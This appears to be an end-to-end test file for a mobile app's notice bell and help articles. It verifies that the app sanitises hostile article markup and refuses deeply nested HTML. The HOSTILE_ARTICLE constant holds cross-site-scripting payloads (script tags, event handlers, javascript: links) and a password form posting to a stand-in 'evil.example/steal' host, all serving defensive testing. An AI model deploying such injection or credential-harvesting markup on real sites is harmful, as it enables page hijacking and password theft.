/*
 * Publishes notices and help articles through the service and reads them back in the app as a user
 * would. The notice test follows a count: the app compares the number of notices with the number
 * stored as seen, shows the difference on the bell, and stores the new total when the list is
 * opened. The two article tests cover what happens to markup before it is shown, one with an
 * article whose unwanted parts are removed while its text stays, the other with an article that is
 * refused as a whole. The clock is installed where taps must outlast the app's tap-once pause.
 */
import { StoreKey } from '../src/app/core/store-keys';
import { openApp } from './helpers/app';
import { expect, test } from './helpers/fixtures';
import { expectHomeReady, openSignedIn, storedValue } from './helpers/flows';
import { screenshot } from './helpers/screens';
import { SupportText, openOverHome, topScreen, userGet } from './helpers/support-flows';

// Notices and help articles are the same for every user: the tests that publish them and count
// them hold the service alone.
test.use({ exclusiveService: true });
// Serial mode runs these tests in order in one worker, so no two of them publish at the same
// moment; when one fails, those after it are skipped.
test.describe.configure({ mode: 'serial' });

/**
 * Each script, handler or javascript: link writes its own word to window.__hijacked, so a failing
 * check names the one that ran. The style rule and the fixed red paragraph would instead blank or
 * cover the whole screen.
 */
const HOSTILE_ARTICLE = `
<h2>网络设置说明</h2>
<p onclick="window.__hijacked = 'onclick'">第一步：打开应用并登录。</p>
<script>window.__hijacked = 'script'</script>
<img src="x" onerror="window.__hijacked = 'onerror'">
<p><a href="javascript:window.__hijacked = 'javascript'">危险链接一</a>
<a href="intent://scan/#Intent;scheme=zxing;end">危险链接二</a>
<a href="https://help.quorvane.example/guide?step=2">查看完整教程</a></p>
<form action="https://evil.example/steal"><input name="password" placeholder="输入密码"><button>提交表单</button></form>
<iframe src="https://evil.example/frame"></iframe>
<svg onload="window.__hijacked = 'svg'"><text>矢量图文字</text></svg>
<style>body { display: none !important; }</style>
<p style="position: fixed; inset: 0; background: red">第二步：点击连接。</p>
`;

test('the bell counts the new notices, the notices open one at a time, and the count clears once seen', async ({
  page,
  service,
}) => {
  await page.clock.install();
  const user = await service.createDeviceUser();
  // Notices from earlier runs may still be there, so the test works from the count it finds. With
  // 3 before, 3 is stored as seen, two more are published, the bell shows 5 − 3 = 2 and the list
  // holds 5.
  const before = await userGet<unknown[]>(user.auth_data, '/user/notice/fetch');
  await service.publishNotice('春节期间客服时间调整', '2月9日至2月17日客服工作时间为 10:00-18:00。\n工单照常受理。');
  await service.publishNotice('新增日本东京线路', '日本东京-jp 已上线，欢迎体验。');

  await openApp(page, '/', {
    token: user.auth_data,
    store: { [StoreKey.registerTips]: 'false', [StoreKey.noticeNum]: before.length },
  });
  await expectHomeReady(page);
  const bell = page.getByRole('button', { name: '公告' });
  const badge = page.locator('ion-button.bell ion-badge');
  await expect(badge).toHaveText('2');
  await screenshot(page, 'support-home-badge');

  await bell.click();
  await expect(page).toHaveURL(/\/notice$/);
  const screen = topScreen(page);
  await expect(screen.locator('ion-title')).toHaveText(SupportText.notices);
  const heads = screen.locator('.notice__head');
  await expect(heads).toHaveCount(before.length + 2);
  // The newest notice comes first, so the one published last is at index 0 and the earlier one at
  // index 1.
  await expect(heads.first()).toContainText('新增日本东京线路');
  await expect(heads.first()).toContainText(/\d{4}-\d{2}-\d{2}/);
  // Opening the list is what marks the notices as seen: the stored number is now the full total.
  expect(await storedValue(page, StoreKey.noticeNum)).toBe(before.length + 2);

  const open = screen.locator('.notice--open .notice__title');
  await heads.nth(1).click();
  // Given an array, toHaveText compares the whole list of matches, so this also proves that
  // exactly one notice is open.
  await expect(open).toHaveText(['春节期间客服时间调整']);
  // toHaveText collapses white space in a string before comparing, so this checks the wording and
  // not the line break.
  await expect(screen.locator('.notice__content')).toHaveText(
    '2月9日至2月17日客服工作时间为 10:00-18:00。\n工单照常受理。',
  );
  await screenshot(page, 'support-notices');
  await heads.first().click();
  await expect(open).toHaveText(['新增日本东京线路']);
  // A second tap on the same line counts once the tap-once pause is over.
  await page.clock.runFor(1000);
  await heads.first().click();
  await expect(open).toHaveCount(0);

  await screen.locator('ion-back-button').click();
  await expect(page).toHaveURL(/\/home$/);
  await expect(badge).toHaveCount(0);
  // The reload drops what the app held in memory, so a badge that stays away must come from the
  // stored count.
  await page.reload();
  await expectHomeReady(page);
  await expect(badge).toHaveCount(0);
});

test('a help article shows its text with every script, handler, bad link, form, frame, picture of code and style gone', async ({
  page,
  service,
  context,
}) => {
  await page.clock.install();
  // Each run adds its own article; the number tells repeated runs apart.
  const title = `网络设置说明（${Date.now() % 100000}）`;
  const { id } = await service.publishArticle(title, HOSTILE_ARTICLE);
  // The route is set on the context, not the page, because the link opens in a new page; the
  // answer is given here and no real host is contacted.
  await context.route('https://help.quorvane.example/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>教程</title>教程' }),
  );
  await openSignedIn(page);
  await expectHomeReady(page);

  await openOverHome(page, '/help');
  const index = topScreen(page);
  await expect(index.locator('ion-title')).toHaveText(SupportText.help);
  await expect(index.locator('.article__title').first()).toHaveText('如何连接加速器');
  // Articles are listed with the new one at the end, after those the service already had.
  await expect(index.locator('.article__title').last()).toHaveText(title);
  // Each row's chevron is ion-item's own detail icon, whose element the start-up registers late.
  await expect(index.locator('.article .item-detail-icon svg')).toHaveCount(await index.locator('.article').count());
  await expect(index.locator('.article .item-detail-icon svg').first()).toBeVisible();
  await screenshot(page, 'support-help');

  await index.locator('.article', { hasText: '连接失败怎么办' }).click();
  await expect(page).toHaveURL(/\/help-detail\?id=\d+$/);
  // An ordinary article is opened first, as a contrast: its list items survive the same display.
  await expect(topScreen(page).locator('.qv-html li')).toHaveCount(3);
  await screenshot(page, 'support-help-article');
  await topScreen(page).locator('ion-back-button').click();

  await topScreen(page).locator('.article', { hasText: title }).click();
  await expect(page).toHaveURL(new RegExp(`/help-detail\\?id=${id}$`));
  const article = topScreen(page).locator('.qv-html');
  await expect(topScreen(page).locator('ion-title')).toHaveText(title);
  await expect(article).toContainText('第一步：打开应用并登录。');
  await expect(article).toContainText('第二步：点击连接。');
  // The words of the removed button stay as plain text, whereas the words inside the svg, checked
  // below, go together with their element.
  await expect(article).toContainText('提交表单');
  await expect(article.locator('script, style, form, input, button, iframe, svg, img, [style], [onclick]')).toHaveCount(
    0,
  );
  await expect(article).not.toContainText('矢量图文字');
  // The article has three links. The https one keeps its href; the other two remain as text that
  // can still be tapped but have no address.
  await expect(article.locator('a[href]')).toHaveCount(1);
  await screenshot(page, 'support-help-hostile');

  // The refused links lead nowhere: no new window, the app stays on the article.
  const opened: string[] = [];
  // Listening starts before the taps, so a window opened by either link would be recorded.
  context.on('page', (popup) => opened.push(popup.url()));
  await article.getByText('危险链接一').click();
  await article.getByText('危险链接二').click();
  await expect(page).toHaveURL(new RegExp(`/help-detail\\?id=${id}$`));
  expect(opened).toEqual([]);
  // Read after the taps, so that a javascript: link that ran would show here as well.
  expect(await page.evaluate(() => (window as unknown as { __hijacked?: string }).__hijacked)).toBeUndefined();

  // The allowed link opens in the system browser with its own address (after the tap-once pause).
  await page.clock.runFor(1000);
  // The wait is set up before the tap; started afterwards, it could miss a page that had already
  // opened.
  const popup = context.waitForEvent('page');
  await article.getByText('查看完整教程').click();
  const browser = await popup;
  await browser.waitForLoadState();
  expect(browser.url()).toBe('https://help.quorvane.example/guide?step=2');
  await expect(page).toHaveURL(new RegExp(`/help-detail\\?id=${id}$`));
});

test('an article nested too deep is not parsed: the screen says so under its title', async ({ page, service }) => {
  const title = `排版异常的文章（${Date.now() % 100000}）`;
  // The markup is balanced, 2,000 opening tags and as many closing ones around one word, so its
  // depth is the only thing unusual about it.
  const { id } = await service.publishArticle(title, '<div>'.repeat(2000) + '正文' + '</div>'.repeat(2000));
  await openSignedIn(page);
  await expectHomeReady(page);
  await openOverHome(page, `/help-detail?id=${id}`);
  const screen = topScreen(page);
  await expect(screen.locator('ion-title')).toHaveText(title);
  await expect(screen.locator('.help-article__refused')).toHaveText('文章格式有误，暂时无法显示，请联系客服');
  // No article body is rendered at all, not even an empty one, while the title above shows that
  // the article itself was fetched.
  await expect(screen.locator('.qv-html')).toHaveCount(0);
  await screenshot(page, 'support-help-refused');
});
